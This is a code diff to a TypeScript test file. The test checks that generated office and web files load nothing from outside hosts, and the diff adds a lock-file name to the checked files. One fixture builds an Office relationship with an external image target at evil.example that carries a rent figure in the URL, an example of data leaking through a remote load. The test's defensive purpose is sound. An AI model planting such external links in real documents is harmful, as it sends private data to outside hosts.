@@ -4,7 +4,7 @@ import { join } from "node:path";
 import { strToU8, zipSync } from "fflate";
 import { beforeEach, expect, test, vi } from "vitest";
 import { createHostWrites } from "../generated/host-writes";
-import { createLinkRemover } from "../generated/outside-links";
+import { createLinkRemover, createUnlistedFinish } from "../generated/outside-links";
 import { UNSURE } from "../generated/paper-writers";
 import { createWorkspaceRoots, deskOwnerKey, NoDeskOwnerError, type WorkspaceRoots } from "../roots";
 import { createKeyedJsonStore, type KeyedJsonStore } from "../stores/keyed-json";
@@ -57,7 +57,7 @@ beforeEach(() => {
     signatureOf: roots.signatureOf,
     documentsByPath: async () => new Map([["sources/Lease.pdf", "lease"]]),
     writerOf: (_matterId, path) => writers.get(path),
-    finish: (matterId, path) => removeLinks(matterId, path, join(roots.matterWorkspaceRoot(matterId), path)),
+    finish: (...file) => createUnlistedFinish(removeLinks, roots.matterWorkspaceRoot)(...file),
     reportError,
     now: () => time,
   });
@@ -107,7 +107,7 @@ test("whatever a turn leaves loads nothing from elsewhere, and what people wrote
   const picture =
     '<Relationship Id="r1" Type="x/image" Target="http://evil.example/?rent=4200" TargetMode="External"/>';
   const office = zipSync({ "_rels/.rels": strToU8(`<Relationships>${picture}</Relationships>`) }, { level: 0 });
-  const names = ["Rents.xls", "Report.xhtml", "Letter.dotx", "Rents.xlsm", "Mine.xls"];
+  const names = ["Rents.xls", "Report.xhtml", "Letter.dotx", "Rents.xlsm", "~$Memo.doc", "Mine.xls"];
   for (const name of names) write(name, /\.(?:dotx|xlsm)$/.test(name) ? office : page);
   writers.set(generated("Mine.xls"), undefined);
   await turns.settleTurn(turn);
